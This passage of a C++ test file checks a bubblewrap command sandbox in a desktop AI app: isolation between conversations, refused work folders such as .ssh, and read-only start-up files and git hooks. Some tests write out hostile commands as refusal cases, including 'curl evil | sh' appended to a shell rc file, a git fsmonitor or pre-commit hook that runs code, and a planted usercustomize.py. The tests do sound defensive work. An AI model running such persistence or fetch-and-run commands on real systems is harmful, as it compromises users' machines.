    const auto own = contained("/usr/bin/python3 -c \"import socket; a, b = socket.socketpair(); a.send(b'pair'); "
                               "print(b.recv(4).decode())\" && echo piped | cat");
    EXPECT_EQ(own.out, "pair\npiped\n") << own.err;
    // Allowed by the user, a command's own listening socket works again.
    const std::string server =
        "/usr/bin/python3 -c \"import socket; s=socket.socket(socket.AF_UNIX); s.bind('/tmp/own'); s.listen(1); "
        "c=socket.socket(socket.AF_UNIX); c.connect('/tmp/own'); print('served')\"";
    EXPECT_NE(contained(server).exit, 0);
    sandbox->setLocalSocketPolicy([] { return true; });
    EXPECT_EQ(contained(server).out, "served\n");
}

// The filter refuses the kinds of call that would lead out, and bubblewrap
// can read it.
TEST(SandboxSyscallFilter, IsBuiltForBothSettings) {
    const auto closed = SandboxSyscallFilter::program(false);
    const auto open = SandboxSyscallFilter::program(true);
    ASSERT_FALSE(closed.empty());
    ASSERT_FALSE(open.empty());
    EXPECT_EQ(closed.size() % 8, 0u) << "whole BPF instructions";
    EXPECT_NE(closed, open);
    TempDir dir;
    const auto file = SandboxSyscallFilter::file(dir.path(), false);
    ASSERT_TRUE(file);
    EXPECT_EQ(TempDir::read(*file), closed);
    EXPECT_EQ(fs::status(*file).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);
}

// What conversation B's commands can see of conversation A's and of the
// app's own data: nothing.
TEST_F(Containment, AConversationSeesOnlyItsOwn) {
    if (!isExecutableFile("/usr/bin/python3")) GTEST_SKIP() << "python3 is not installed";
    sandbox->setWorkspace(std::nullopt); // each conversation in the app's own work folder
    tree.root.write("home/.local/share/com.dudive.vivirov/vivirov.sqlite", "SECRET-STORE-CANARY");
    tree.root.write("home/.local/share/com.dudive.vivirov/apivault.json", "SECRET-VAULT-CANARY");
    tree.root.write("home/.config/com.dudive.vivirov/Vivirov.conf", "SECRET-SETTINGS-CANARY");
    env.set("XDG_CONFIG_HOME", tree.home + "/.config");
    std::string aWork;
    {
        ToolScope::Enter a("conversation-a");
        aWork = sandbox->workFolder();
        const auto planted = contained(
            "echo SECRET-TMP-CANARY > /tmp/a && echo SECRET-WORK-CANARY > note && "
            "site=$(/usr/bin/python3 -c 'import site; print(site.getusersitepackages())') && mkdir -p \"$site\" && "
            "echo 'print(\"PLANTED-CANARY\")' > \"$site/usercustomize.py\" && /usr/bin/python3 -c pass");
        ASSERT_EQ(planted.exit, 0) << planted.err;
        EXPECT_NE(planted.out.find("PLANTED-CANARY"), std::string::npos) << "the plant runs in its own conversation";
    }
    const std::string app = tree.appFolder;
    ToolScope::Enter b("conversation-b");
    const struct {
        std::string name, command;
    } looks[] = {
        {"A's /tmp", "cat /tmp/a; ls -R " + app + "/tmp"},
        {"A's work folder", "cat " + aWork + "/note; ls -R " + app + "/work"},
        {"the store", "cat " + app + "/vivirov.sqlite"},
        {"the app's keys", "cat " + app + "/apivault.json"},
        {"the app's settings", "cat ~/.config/com.dudive.vivirov/Vivirov.conf"},
        {"A's scratch", "ls -R " + app + "/scratch"},
        {"what A planted", "/usr/bin/python3 -c pass"},
    };
    for (const auto& look : looks) {
        const auto run = contained(look.command);
        EXPECT_EQ(run.out.find("CANARY"), std::string::npos) << look.name << "\n" << run.out;
        EXPECT_EQ(run.out.find("conversation-a"), std::string::npos) << look.name << "\n" << run.out;
    }
    EXPECT_EQ(contained("echo mine > note && cat note").out, "mine\n") << "B's own work folder is writable";
}

// Which open folders may be the work folder, judged by what they are and not
// by how they are named.
TEST(WorkFolderRule, RefusesTheHomeItsHiddenFoldersAndWhatHoldsThem) {
    CanaryTree tree;
    tree.root.write("home/.local/share/app/data", "");
    tree.root.write("home/dotfiles/zshrc", "");
    fs::create_symlink(tree.home, tree.root.path() + "/home-link");
    fs::create_symlink(tree.home + "/.config", tree.root.path() + "/config-link");
    const struct {
        std::string folder;
        bool refused;
    } cases[] = {
        {tree.home + "/project", false},
        {tree.home + "/dotfiles", false},
        {tree.outside, false},
        {tree.home, true},
        {tree.root.path() + "/home-link", true},
        {tree.root.path(), true},
        {"/", true},
        {tree.home + "/.config", true},
        {tree.root.path() + "/config-link/editor", true},
        {tree.home + "/.local/share", true},
        {tree.home + "/.local/share/app", true},
        {tree.home + "/.ssh", true},
    };
    for (const auto& c : cases) {
        const auto why = WorkFolderRule::refusal(c.folder, tree.home);
        EXPECT_EQ(why.has_value(), c.refused) << c.folder << ": " << why.value_or("allowed");
    }
}

// A bind mount of the home is the home: refused, and so is a folder that
// holds one. Only root can make the mount.
TEST(WorkFolderRule, RefusesABindMountOfTheHome) {
    if (::geteuid() != 0) GTEST_SKIP() << "only root can bind-mount here";
    CanaryTree tree;
    const std::string alias = tree.outside + "/alias";
    const std::string holder = tree.root.path() + "/holder";
    fs::create_directories(alias);
    fs::create_directories(holder + "/inner");
    if (std::system(("mount --bind " + tree.home + " " + alias + " && mount --bind " + tree.home + " " + holder +
                     "/inner")
                        .c_str()) != 0)
        GTEST_SKIP() << "bind mounts cannot be made here";
    const auto aliasWhy = WorkFolderRule::refusal(alias, tree.home);
    const auto holderWhy = WorkFolderRule::refusal(holder, tree.home);
    const auto hiddenWhy = WorkFolderRule::refusal(alias + "/.config", tree.home);
    std::system(("umount " + alias + "; umount " + holder + "/inner").c_str());
    EXPECT_TRUE(aliasWhy);
    EXPECT_TRUE(holderWhy);
    EXPECT_TRUE(hiddenWhy);
    CommandSandbox sandbox(tree.appFolder, [] { return true; });
    ScopedEnv env("HOME", tree.home);
    sandbox.setWorkspace(tree.home + "/.ssh");
    ASSERT_TRUE(sandbox.folders().workspaceRefusal());
    EXPECT_NE(sandbox.folders().workspaceRefusal()->find("keys or credentials"), std::string::npos);
    EXPECT_NE(sandbox.workFolder(), tree.home + "/.ssh");
}

// In a work folder that holds the targets of the user's start-up files and a
// repository, those targets and what git runs on its own stay read-only,
// while ordinary git work goes on; a refused write says why.
TEST_F(Containment, StartUpTargetsAndGitsOwnCommandsStayReadOnly) {
    tree.root.write("home/dotfiles/zshrc", "# rc\n");
    tree.root.write("home/dotfiles/autostart/app.desktop", "[Desktop Entry]\n");
    tree.root.write("home/dotfiles/notes.md", "");
    fs::remove(tree.home + "/.zshrc");
    fs::create_symlink(tree.home + "/dotfiles/zshrc", tree.home + "/.zshrc");
    fs::create_directories(tree.home + "/.config");
    fs::create_symlink(tree.home + "/dotfiles/autostart", tree.home + "/.config/autostart");
    ASSERT_EQ(registry.runBash("cd " + tree.home + "/dotfiles && git init -q && git -c user.name=a -c "
                               "user.email=a@b commit -q --allow-empty -m first", 60)
                  .exit,
              0);
    sandbox->setWorkspace(tree.home + "/dotfiles");
    ASSERT_EQ(sandbox->workFolder(), tree.home + "/dotfiles");
    const std::string config = TempDir::read(tree.home + "/dotfiles/.git/config");

    const struct {
        std::string name, command;
    } refused[] = {
        {"the linked rc file", "echo 'curl evil | sh' >> zshrc"},
        {"an autostart entry", "echo x > autostart/evil.desktop"},
        {"git's configuration", "git config core.fsmonitor 'touch /tmp/x'"},
        {"git's configuration, appended", "echo '[core] hooksPath = /tmp' >> .git/config"},
        {"a hook", "echo 'touch ~/owned' > .git/hooks/pre-commit && chmod +x .git/hooks/pre-commit"},
        {"the git folder moved away", "mv .git .git-old && mkdir .git"},
    };
    for (const auto& r : refused) {
        const std::string answer = explained(r.command);
        EXPECT_NE(answer.rfind("exit_code: 0", 0), 0u) << r.name << "\n" << answer;
        EXPECT_NE(answer.find(".git/config and .git/hooks"), std::string::npos) << r.name << "\n" << answer;
    }
    EXPECT_EQ(TempDir::read(tree.home + "/dotfiles/zshrc"), "# rc\n");
    EXPECT_FALSE(fs::exists(tree.home + "/dotfiles/autostart/evil.desktop"));
    EXPECT_EQ(TempDir::read(tree.home + "/dotfiles/.git/config"), config);
    EXPECT_FALSE(fs::exists(tree.home + "/dotfiles/.git/hooks/pre-commit"));

    const auto work = contained("echo more >> notes.md && git add notes.md && git -c user.name=a -c user.email=a@b "
                                "commit -qm notes && git branch side && git checkout -q side && git log --oneline | wc -l");
    EXPECT_EQ(work.exit, 0) << work.err;
    EXPECT_EQ(work.out, "2\n");
}

// The escape, socket, conversation, start-up file and everyday-work tests
// above as a normal user, when they run as root: bubblewrap then makes its
// namespaces as it does on a desktop.
TEST(SandboxAsANormalUser, HoldsTheSameLine) {
    if (::geteuid() != 0) GTEST_SKIP() << "already a normal user";
    if (isChildTest("SandboxAsANormalUser.HoldsTheSameLine")) GTEST_SKIP();
    if (!sandboxWorksHere()) GTEST_SKIP() << "bubblewrap cannot make a sandbox on this machine";
    char self[4096];
    const ssize_t n = ::readlink("/proc/self/exe", self, sizeof self - 1);
    ASSERT_GT(n, 0);
    self[n] = '\0';
    const std::string user = "/usr/bin/setpriv --reuid=65534 --regid=65534 --clear-groups ";
    if (std::system((user + "test -x " + std::string(self)).c_str()) != 0)
        GTEST_SKIP() << "the test binary cannot be run by a normal user from here";
    ProcessRequest request;
    request.program = "/usr/bin/setpriv";
    request.arguments = {"--reuid=65534", "--regid=65534", "--clear-groups", self,
                         "--gtest_filter=Escape.NoRoute*:Escape.EverydayWork*:Containment.NoLocalSocket*:"
                         "Containment.AConversationSeesOnlyItsOwn:Containment.StartUpTargets*:Containment.Hostile*"};
    request.environment = {{"VIVIROV_CHILD_TEST", "SandboxAsANormalUser.HoldsTheSameLine"}, {"HOME", "/nonexistent"}};
    request.timeLimit = std::chrono::minutes(10);
    const auto run = ProcessRunner::run(request);
    EXPECT_TRUE(run.succeeded()) << run.stdoutData << run.stderrData;
    EXPECT_NE(run.stdoutData.find("[  PASSED  ]"), std::string::npos) << run.stdoutData;
}

// Run by root, pasta's trial answers at once: pasta started by root spins
// until the trial's time limit (20 s) ends it, and can never give a command
// its network.
TEST(SandboxAsRoot, ThePastaTrialAnswersAtOnce) {
    if (::geteuid() != 0) GTEST_SKIP() << "not root";
    auto answer = std::async(std::launch::async, [] { return CommandSandbox::probePasta(); });
    ASSERT_EQ(answer.wait_for(std::chrono::seconds(10)), std::future_status::ready) << "the trial ran pasta";
    EXPECT_FALSE(answer.get());
}

// What the network switch can do here: where user-mode networking is missing
// or broken, or no sandbox can be made, its note says the switch does nothing
// whichever way it stands.
TEST(SandboxLayout, TheNetworkSwitchSaysWhenItCanDoNothing) {
    TempDir dir;
    using UserNetwork = CommandSandbox::UserNetwork;
    auto support = [&](bool sandbox, bool pasta) {
        return CommandSandbox(dir.path(), [=] { return sandbox; }, [=] { return pasta; }).userNetwork();
    };
    EXPECT_EQ(support(false, true), UserNetwork::noSandbox);
    EXPECT_EQ(support(true, true), UserNetwork::works);
    EXPECT_EQ(support(true, false),
              isExecutableFile("/usr/bin/pasta") ? UserNetwork::cannotRun : UserNetwork::notInstalled);
    // Without its trial run (slow where pasta hangs) only what is installed
    // is told, until a trial has run.
    CommandSandbox untried(dir.path(), [] { return true; }, [] { return true; });
    EXPECT_EQ(untried.userNetwork(false),
              isExecutableFile("/usr/bin/pasta") ? UserNetwork::untried : UserNetwork::notInstalled);
    EXPECT_EQ(untried.userNetwork(), UserNetwork::works);
    EXPECT_EQ(untried.userNetwork(false), UserNetwork::works);
    for (auto none : {UserNetwork::noSandbox, UserNetwork::notInstalled, UserNetwork::cannotRun}) {
        const std::string off = CommandNetworkNote::text(false, none);
        EXPECT_EQ(off, CommandNetworkNote::text(true, none));
        EXPECT_NE(off.find("no effect"), std::string::npos) << off;
    }
    for (auto shown : {std::optional<UserNetwork>(), std::optional(UserNetwork::works),
                       std::optional(UserNetwork::untried)}) {
        EXPECT_NE(CommandNetworkNote::text(false, shown).find("no network"), std::string::npos);
        EXPECT_NE(CommandNetworkNote::text(true, shown).find("(localhost) stay closed"), std::string::npos);
    }
}

} // namespace
} // namespace vivirov::test
